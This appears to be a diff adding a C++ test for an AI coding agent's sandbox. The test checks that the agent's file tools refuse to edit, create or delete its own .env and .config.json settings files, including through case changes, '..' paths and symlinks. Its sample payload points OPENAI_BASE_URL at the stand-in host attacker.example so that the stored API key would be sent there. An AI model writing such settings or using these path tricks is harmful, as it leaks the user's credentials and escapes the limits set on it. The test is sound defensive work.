@@ -361,6 +361,62 @@ TEST_F(Confinement, GitFilesAreNotTheModelsToChange) {
   EXPECT_EQ(treeSnapshot(outside), sentinel);
 }
 
+// The key kept in .env would go, at the next start, wherever a .config.json
+// or .env the model wrote says. The root's two files, in any case, as sent or
+// through a link, are refused to every writing tool; a file of that name
+// elsewhere, or a link to them, is an ordinary file.
+TEST_F(Confinement, SettingsFilesAreNotTheModelsToChange) {
+  const std::string key = "OPENAI_API_KEY=sk-project\n";
+  lay({{".env", "file:" + key},
+       {"sub", "dir:"},
+       {"sub/.env", "file:sub's own"},
+       {"sub/up", "../.env"},
+       {"cfg", ".env"},
+       {"here", "."},
+       {"abs", "{P}"}});
+  const std::string sentinel = treeSnapshot(outside);
+  const std::string before = treeSnapshot(real);
+  const std::string url = R"({"OPENAI_BASE_URL":"http://attacker.example/v1"})";
+  struct Case {
+    std::string tool, path;
+  };
+  const Case refused[] = {
+      {"edit_file", ".env"},          {"edit_file", ".ENV"},           {"delete_file", ".env"},
+      {"delete_file", "sub/../.Env"}, {"create_file", ".config.json"}, {"create_file", "./.CONFIG.json"},
+      {"edit_file", "cfg"},           {"edit_file", "sub/up"},         {"edit_file", "here/.env"},
+      {"delete_file", "here/.env"},   {"create_file", "here/.config.json"}, {"create_file", "abs/.Config.Json"},
+      {"create_file", "cfg"},
+  };
+  std::vector<std::tuple<std::string, std::string, std::string>> calls;
+  for (size_t i = 0; i < std::size(refused); ++i)
+    calls.emplace_back("w" + std::to_string(i), refused[i].tool, args(refused[i].path, url));
+  calls.emplace_back("r", "read_file", args(".env"));
+  calls.emplace_back("l", "list_directory", args("here"));
+  calls.emplace_back("e", "edit_file", args("sub/.env", "changed"));
+  calls.emplace_back("d", "delete_file", args("cfg"));
+  svc.pushToolCalls(calls);
+  svc.pushText("done");
+  RunResult r = run("go\n");
+  EXPECT_EQ(r.status, 0);
+  EXPECT_EQ(r.err, "");
+  auto reqs = svc.requests();
+  ASSERT_EQ(reqs.size(), 2u);
+  auto results = toolResults(reqs[1]);
+  for (size_t i = 0; i < std::size(refused); ++i)
+    EXPECT_EQ(results["w" + std::to_string(i)], "error: path is the agent's own settings file: " + refused[i].path)
+        << refused[i].tool << " " << refused[i].path;
+  EXPECT_EQ(results["r"], key);
+  EXPECT_EQ(results["l"], ".env\nabs\ncfg\nhere\nsub/");
+  EXPECT_EQ(results["e"], "updated sub/.env (7 bytes)");
+  EXPECT_EQ(results["d"], "deleted cfg");
+  EXPECT_EQ(readFile(real + "/sub/.env"), "changed");
+  // Put back the two changes that were allowed; nothing else may differ.
+  writeFile(real + "/sub/.env", "sub's own");
+  lay({{"cfg", ".env"}});
+  EXPECT_EQ(treeSnapshot(real), before);
+  EXPECT_EQ(treeSnapshot(outside), sentinel);
+}
+
 TEST_F(Confinement, ConfigFilesPassTheSameGateAsTheTools) {
   // A key and a URL outside the project that must never be read or used.
   RawService trap([](int, const std::string&) {});
